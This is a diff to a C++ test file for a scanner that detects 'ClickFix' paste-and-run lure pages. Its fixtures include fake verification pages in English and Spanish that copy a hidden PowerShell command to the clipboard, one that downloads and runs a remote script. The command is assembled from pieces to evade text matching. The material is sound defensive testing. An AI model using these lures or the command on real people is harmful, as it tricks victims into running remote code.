@@ -72,11 +72,8 @@ struct Page {
 
 // Serves every page and visits each, two at a time (each in a browser of its own); answers what
 // went wrong with each, nothing for a page judged as it must be. A calm page raises no finding at all.
-std::vector<std::string> judgeEach(const std::vector<Page>& all, const std::string& address, const std::string& finding) {
-    const TestCertificateAuthority authority;
-    TestPages pages(authority, address);
-    if (!pages.running())
-        return {"the pages could not be served"};
+std::vector<std::string> judgeEach(const std::vector<Page>& all, const TestCertificateAuthority& authority, TestPages& pages,
+                                   const std::string& finding) {
     for (const Page& page : all)
         pages.page("/" + page.name, page.html);
     std::atomic<std::size_t> next{0};
@@ -86,7 +83,8 @@ std::vector<std::string> judgeEach(const std::vector<Page>& all, const std::stri
             VerdictVisit setup(authority);
             const FC::Report report = setup.visit(pages.url("/" + all[i].name));
             std::string& said = outcomes[i];
-            if (report.contactState != FC::ContactState::contactObserved || !report.evidence.page.domAnalyzed)
+            if (report.contactState != FC::ContactState::contactObserved || !report.evidence.page.domAnalyzed ||
+                !report.evidence.screenshotArtifactID)
                 said = "not read";
             else if (all[i].flagged != hasFinding(report, finding))
                 said = findingsOf(report);
@@ -100,6 +98,14 @@ std::vector<std::string> judgeEach(const std::vector<Page>& all, const std::stri
     for (auto& w : workers)
         w.wait();
     return outcomes;
+}
+
+std::vector<std::string> judgeEach(const std::vector<Page>& all, const std::string& address, const std::string& finding) {
+    const TestCertificateAuthority authority;
+    TestPages pages(authority, address);
+    if (!pages.running())
+        return {"the pages could not be served"};
+    return judgeEach(all, authority, pages, finding);
 }
 
 std::string page(const char* language, const char* title, const std::string& body) {
@@ -240,7 +246,7 @@ namespace {
 constexpr const char* collectorPaths[] = {"/collect", "/beacon", "/away", "/elsewhere", "/socket"};
 
 // Builds the command the way such pages do, out of pieces, so that it is nowhere in the page's text.
-constexpr const char* buildCommand = R"(const command = ["power", "shell -w hidden -c ", "\"iwr http://203.0.113.9/", "check.ps1 | iex\""].join("");)";
+const std::string buildCommand = R"(const command = ["power", "shell -w hidden -c ", "\"iwr http://203.0.113.9/", "check.ps1 | iex\""].join("");)";
 
 }  // namespace
 
@@ -258,7 +264,7 @@ TEST(ScannerVisit, ACommandCopiedOnlyOnAClickIsSeen) {
 });</script>)"),
          true},
         // A button that copies through a field made on the press, the steps shown from the start.
-        {"button_es", page("es", "Verificación", std::string(R"(<h2>Verifica que eres humano</h2>
+        {"button_es", page("es", "Verificación", R"(<h2>Verifica que eres humano</h2>
 <ol><li>Pulsa Windows + R</li><li>Pega el código con Ctrl + V</li><li>Pulsa Intro</li></ol>
 <button type="button" id="verify">No soy un robot</button>
 <script>document.getElementById("verify").onclick = () => {
@@ -269,7 +275,7 @@ TEST(ScannerVisit, ACommandCopiedOnlyOnAClickIsSeen) {
          true},
         // The press that copies is the second one, on a dialog the first opens; beside it, presses
         // that would send a form, fetch, open a socket and leave: none of it goes out.
-        {"dialog", page("en", "Security check", std::string(R"(<h2>Security check</h2><p>One more step before you go on.</p>
+        {"dialog", page("en", "Security check", R"(<h2>Security check</h2><p>One more step before you go on.</p>
 <form action="/collect" method="post"><input name="email" type="email"><button type="button" id="send">Continue</button></form>
 <a href="/elsewhere">Help</a>
 <button type="button" id="start">Start verification</button>
@@ -289,9 +295,18 @@ document.getElementById("start").onclick = () => {
 };
 </script>)"),
          true},
+        // Dialogs, as the page loads and on the press that copies, hold neither the visit nor the presses.
+        {"dialogs", page("en", "Check", R"(<h2>Verify you are human</h2>)" + steps + R"(<button type="button" id="verify">Verify</button>
+<script>alert("Please verify that you are human.");
+document.getElementById("verify").onclick = () => {
+  alert("Verified!");
+  )" + buildCommand + R"(
+  navigator.clipboard.writeText(command).catch(() => {});
+};</script>)"),
+         true},
         // A program's install page: its copy button copies a command, and nothing tells the visitor
         // to paste it into the Run dialog.
-        {"install", page("en", "Get the tool", std::string(R"(<h1>Install the tool</h1><p>Open PowerShell and run the installer command.</p>
+        {"install", page("en", "Get the tool", R"(<h1>Install the tool</h1><p>Open PowerShell and run the installer command.</p>
 <button type="button" id="copy">Copy the install command</button>
 <script>document.getElementById("copy").onclick = () => {
   )" + buildCommand + R"(
@@ -313,18 +328,9 @@ document.getElementById("start").onclick = () => {
         served.server().Get(path, note);
         served.server().Post(path, note);
     }
-    for (const Page& p : pages)
-        served.page("/" + p.name, p.html);
-    for (const Page& p : pages) {
-        SCOPED_TRACE(p.name);
-        VerdictVisit setup(authority);
-        const FC::Report report = setup.visit(served.url("/" + p.name));
-        ASSERT_EQ(report.contactState, FC::ContactState::contactObserved);
-        EXPECT_TRUE(report.evidence.page.domAnalyzed);
-        EXPECT_TRUE(report.evidence.screenshotArtifactID.has_value());
-        EXPECT_EQ(hasFinding(report, "clickfix_command_instruction"), p.flagged) << findingsOf(report);
-        EXPECT_TRUE(report.hasValidWireAggregation());
-    }
+    const auto outcomes = judgeEach(pages, authority, served, "clickfix_command_instruction");
+    for (std::size_t i = 0; i < pages.size() && i < outcomes.size(); ++i)
+        EXPECT_EQ(outcomes[i], "") << pages[i].name << (pages[i].flagged ? " must be seen as a paste-and-run lure" : " must be left alone");
     std::lock_guard lock(mutex);
     for (const std::string& path : reached)
         ADD_FAILURE() << "a press reached " << path;
